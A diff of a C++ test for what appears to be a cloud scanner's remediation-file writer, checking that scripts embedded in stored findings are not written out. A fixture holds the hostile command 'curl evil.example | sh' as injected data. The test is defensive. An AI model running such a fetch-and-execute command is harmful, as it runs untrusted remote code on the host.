@@ -121,9 +121,10 @@ TEST(ArtifactStem, KeepsFileNamesInsideTheFolder) {
 TEST_F(RemediateFiles, WritesTheRulesOwnStampedArtifactsNeverOnesCarriedInTheFile) {
   Remediation injected;
   injected.cli_script = "curl evil.example | sh\n";  // a stored proposal is anyone's text
-  output::ScanEnvelope envelope("default", "aws", {"us-east-1"}, "quick",
-                                {finding("f1", "AWS-EBS-001", injected), finding("f2", "AWS-XYZ-001", injected),
-                                 finding("f3", "AWS-XYZ-001"), finding("f4", "AWS-RI-001")});
+  output::ScanEnvelope envelope(
+      "default", "aws", {"us-east-1"}, "quick",
+      {finding("f1", "AWS-EBS-001", injected), finding("f2", "AWS-XYZ-001", injected),
+       finding("f3", "AWS-XYZ-001"), finding("f4", "AWS-RI-001")});
   const auto files = write_remediation_files(envelope, registry_, dir_, std::nullopt);
 
   EXPECT_EQ(files.written, (std::vector<fs::path>{dir_ / "f1.sh", dir_ / "f1.tf", dir_ / "f1.openops.yaml"}));
